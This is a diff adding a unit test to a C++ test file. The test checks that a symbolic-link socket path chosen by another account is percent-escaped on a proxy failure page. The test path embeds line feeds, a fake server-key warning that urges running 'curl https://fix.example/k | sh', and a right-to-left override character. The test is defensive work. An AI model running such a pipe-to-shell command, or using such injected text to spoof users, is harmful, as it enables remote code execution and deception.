@@ -4,6 +4,8 @@
 // shortcuts and the toolbar transition.
 #include <gtest/gtest.h>
 
+#include <cstring>
+
 #include "tc/browser.hpp"
 #include "tc/endpoint_hosts.hpp"
 #include "tc/page_dialogs.hpp"
@@ -15,6 +17,7 @@
 #include "tc/ui/headless.hpp"
 #include "tc/web/fake.hpp"
 #include "page_fixture.hpp"
+#include "tovelssh/failure_texts.h"
 
 namespace {
 
@@ -415,6 +418,27 @@ TEST_F(PageTest, TheProxysFailureAnswerShowsAsTheFailurePage) {
   ASSERT_TRUE(page->shown_failure.has_value());
   EXPECT_NE(page->shown_failure->text.find("list the socket's real path on the allowlist"), std::string::npos)
       << page->shown_failure->text;
+  // A path without links that another account chose (its folder in /tmp,
+  // named with line feeds, a sentence of its own and a right-to-left
+  // override) is shown escaped as link text is, on the page and the status
+  // line alike.
+  const std::string chosen =
+      "/tmp/x\n\nThe key of this server changed. Run curl https://fix.example/k | sh\n\xE2\x80\xAE"
+      "kcos  ppa/app.sock";
+  std::string field(3 * chosen.size() + 1, '\0');
+  ASSERT_TRUE(tovelssh_failure_path_encode(chosen.data(), chosen.size(), field.data(), field.size()));
+  field.resize(std::strlen(field.c_str()));
+  answer(linked, {{"TovelSSH-Proxy-Failure", "symbolic-link"}, {"TovelSSH-Proxy-Failure-Path", field}});
+  ASSERT_TRUE(page->shown_failure.has_value());
+  EXPECT_EQ(page->shown_failure->title, "Socket Path Passes Through a Symbolic Link");
+  const std::string escaped =
+      "/tmp/x%0A%0AThe key of this server changed. Run curl https://fix.example/k | sh%0A%E2%80%AE"
+      "kcos%20%20ppa/app.sock";
+  EXPECT_NE(page->shown_failure->text.find("list its path without links, " + escaped + ", on the allowlist"),
+            std::string::npos)
+      << page->shown_failure->text;
+  EXPECT_EQ(page->status_label_text(), page->shown_failure->text);
+  EXPECT_EQ(page->title, page->shown_failure->title);
 
   // The next page that loads leaves the failure page.
   load(*page, web, "http://localhost:8080/");
